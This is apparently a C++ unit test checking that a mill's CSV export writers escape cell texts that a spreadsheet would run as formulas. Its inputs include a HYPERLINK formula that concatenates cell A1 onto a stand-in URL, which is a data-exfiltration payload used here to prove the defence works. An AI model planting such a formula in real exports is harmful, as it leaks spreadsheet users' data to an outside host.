// The ";" files the mill opens in a spreadsheet, each through the writer the
// program runs: a text of the data that the spreadsheet would run as a
// formula (=, +, -, @ in front) is written as text, an apostrophe in front,
// and a figure, a negative one included, stays the number it is. (The
// packing-list layouts and the work-order exports have theirs beside their
// own fixtures.)
#include "pieces/strumenticsv.h"
#include "shipping/magazzino/esportamagazzino.h"
#include "stats/colonnabi.h"
#include "stats/costopersonale.h"
#include "stats/esportamatricebi.h"
#include "stats/statmargine.h"
#include "workorders/ciclo/verificachiuse.h"

#include "platform/cp1252.h"
#include "platform/records/records.h"
#include "support/testdb.h"

#include <QFile>
#include <functional>
#include <gtest/gtest.h>

namespace tz::test {
namespace {

using namespace Qt::StringLiterals;

// What a writer made of one text and one figure: the file's text.
struct ScrittoreCsv {
    const char *nome;
    std::function<QString(const QString &testo, const QString &cifra, const QString &percorso)> scrivi;
};

QString cfLeggi(const QString &percorso)
{
    QFile f(percorso);
    return f.open(QIODevice::ReadOnly) ? cp1252::decode(f.readAll()) : u"<missing>"_s;
}

// The cells of a file as a spreadsheet reads them: trimmed, a quoted one
// unquoted (its doubled quotes single).
QStringList cfCelle(const QString &testo)
{
    QStringList celle;
    for (const QString &riga : testo.split(u"\r\n"_s))
        for (const QString &c : riga.split(u';')) {
            QString t = c.trimmed();
            if (t.size() >= 2 && t.startsWith(u'"') && t.endsWith(u'"'))
                t = t.mid(1, t.size() - 2).replace(u"\"\""_s, u"\""_s);
            celle << t;
        }
    return celle;
}

const ScrittoreCsv kScrittori[] = {
    {"giacenze.csv, metres per section and the grids (scriviRigheCsv)",
     [](const QString &t, const QString &n, const QString &p) {
         QString e;
         EXPECT_TRUE(scriviRigheCsv(p, u"prova"_s, {u"\"Titolo\" ;"_s, t + u';' + n + u';'}, &e)) << e.toStdString();
         return cfLeggi(p);
     }},
    {"statistiche.csv of the matrix (scriviTestoMatriceBI)",
     [](const QString &t, const QString &n, const QString &p) {
         stats::GrigliaMatriceBI g;
         g.impostaColonne(4);
         EXPECT_GT(g.righe(), 1);
         g.scrivi(1, 2, t);
         g.scrivi(1, 3, n);
         QString e;
         EXPECT_TRUE(stats::scriviTestoMatriceBI(g, p, &e, nullptr)) << e.toStdString();
         return cfLeggi(p);
     }},
    {"statistiche.csv of the personnel costs (esportaCsvCosto)",
     [](const QString &t, const QString &n, const QString &p) {
         stats::TabellaCosto tab;
         tab.aggiungi(0, t);
         for (int c = 1; c < stats::kColonneCosto; ++c)
             tab.aggiungi(c, n);
         EXPECT_EQ(stats::esportaCsvCosto(tab, p), QString());
         return cfLeggi(p);
     }},
    {"prod8.csv and prod9.csv (formatoRigaProd8)",
     [](const QString &t, const QString &n, const QString &) {
         records::Valori v{{u"Cliente"_s, DbValue(t)}, {u"Fatturato"_s, DbValue(n)}, {u"Metri"_s, DbValue(n)}};
         const records::Riga r = records::componi(stats::formatoRigaProd8(), v);
         EXPECT_TRUE(r.ok()) << r.errore.toStdString();
         return r.testo;
     }},
    {"the stock export (esportaMagazzino)",
     [](const QString &t, const QString &n, const QString &p) {
         magazzino::FotoMagazzino foto;
         std::vector<DbValue> riga;
         for (const auto &[titolo, colonna] : magazzino::campiEsportazioneMagazzino(0)) {
             foto.colonne << colonna;
             riga.push_back(colonna == u"KQ01_MT_CARICO"_s ? DbValue(n) : DbValue(t));
         }
         foto.righe.push_back(riga);
         QString e;
         EXPECT_TRUE(magazzino::esportaMagazzino(foto, 0, p, &e)) << e.toStdString();
         return cfLeggi(p);
     }},
    {"ListaDispo.csv of the closed work orders (TestoListaDispo)",
     [](const QString &t, const QString &n, const QString &) {
         RigaListaDispo r;
         r.valori = {u"01/03/2026"_s, u"2600001"_s, u"01/02/2026"_s, u"101"_s, t, t, t, t, n};
         return cp1252::decode(TestoListaDispo({r}));
     }},
};

TEST(CsvPerFoglio, TextsThatWouldRunAsFormulasStayTextsInEveryWriter)
{
    const QString testi[] = {u"=HYPERLINK(\"http://x.test/\"&A1,\"Apri\")"_s, u"+39 0574 1234"_s, u"-Rossi"_s,
                             u"@SOMMA(A1)"_s};
    const QString cifra = u"-12,50"_s;
    ScratchFolder cartella;
    for (const ScrittoreCsv &w : kScrittori)
        for (const QString &t : testi) {
            SCOPED_TRACE(std::string(w.nome) + ": " + t.toStdString());
            const QString scritto = w.scrivi(t, cifra, cartella.file(u"uscita.csv"_s));
            const QStringList celle = cfCelle(scritto);
            EXPECT_TRUE(celle.contains(u'\'' + t)) << scritto.toStdString();
            EXPECT_FALSE(celle.contains(t)) << scritto.toStdString();
            // The figure is a number, not a formula: written as it is.
            EXPECT_TRUE(celle.contains(cifra)) << scritto.toStdString();
            EXPECT_FALSE(celle.contains(u'\'' + cifra)) << scritto.toStdString();
        }
}

} // namespace
} // namespace tz::test
